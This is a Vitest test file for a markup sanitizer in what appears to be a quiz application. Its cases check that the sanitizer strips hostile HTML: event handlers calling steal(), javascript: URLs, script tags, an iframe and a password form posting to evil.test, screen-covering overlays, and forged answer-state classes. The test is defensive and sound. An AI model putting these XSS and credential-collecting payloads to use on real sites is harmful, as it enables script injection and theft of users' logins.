// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitize } from './markup.ts';

describe('server markup', () => {
  it.each([
    ['<p onclick="steal()">Hi</p>', '<p>Hi</p>'],
    ['<img src="x" onerror="steal()">', '<img src="x">'],
    ['<a href="javascript:steal()">x</a>', '<a>x</a>'],
    ['<script>steal()</script><b>ok</b>', '<b>ok</b>'],
    ['<iframe src="https://evil.test"></iframe>ok', 'ok'],
    ['<p style="position:fixed;inset:0" class="note">x</p>', '<p class="note">x</p>'],
    ['<b style="background:url(javascript:steal())">b</b>', '<b>b</b>'],
    ['<style>body{display:none}</style>kept', 'kept'],
    // Controls go, their texts stay: nothing can be typed into server markup or submitted from it.
    [
      '<form action="https://evil.test/collect"><input name="pw" value="1"><button type="submit">Go</button></form>ok',
      'Gook',
    ],
    [
      '<div><select><option>A</option></select><textarea>T</textarea></div>',
      '<div><option>A</option>T</div>',
    ],
    // Nothing reaches the top layer, over the app's own controls, nor sizes itself by the screen.
    ['<dialog open><p>Session expired</p></dialog>ok', '<p>Session expired</p>ok'],
    ['<div popover="manual" id="p1">cover</div>', '<div id="p1">cover</div>'],
    [
      '<a popovertarget="p1" popovertargetaction="show" commandfor="d" command="show-modal">x</a>',
      '<a>x</a>',
    ],
    ['<svg width="100vw" height="100dvh" viewBox="0 0 1 1"></svg>', '<svg viewBox="0 0 1 1"></svg>'],
    ['<svg width="40" height="2em"></svg>', '<svg width="40" height="2em"></svg>'],
    // The app's state names never come from the server: no look-alike chosen option or answered box.
    ['<div class="q-option chosen">A</div>', '<div class="q-option">A</div>'],
    [
      '<p class="palette-button look-answered answered tagged sol-correct">1</p>',
      '<p class="palette-button sol-correct">1</p>',
    ],
    ['<span class="correct wrong">x</span>', '<span>x</span>'],
  ])('%s', (input, output) => {
    expect(sanitize(input)).toBe(output);
  });

  it('keeps ordinary formatting, tables and Devanagari text', () => {
    // The tbody is written out because the HTML parser would insert a missing one, and the output
    // would then differ from the input.
    const markup = '<table><tbody><tr><td><b>प्रश्न</b> $x^2$</td></tr></tbody></table>';
    expect(sanitize(markup)).toBe(markup);
  });
});
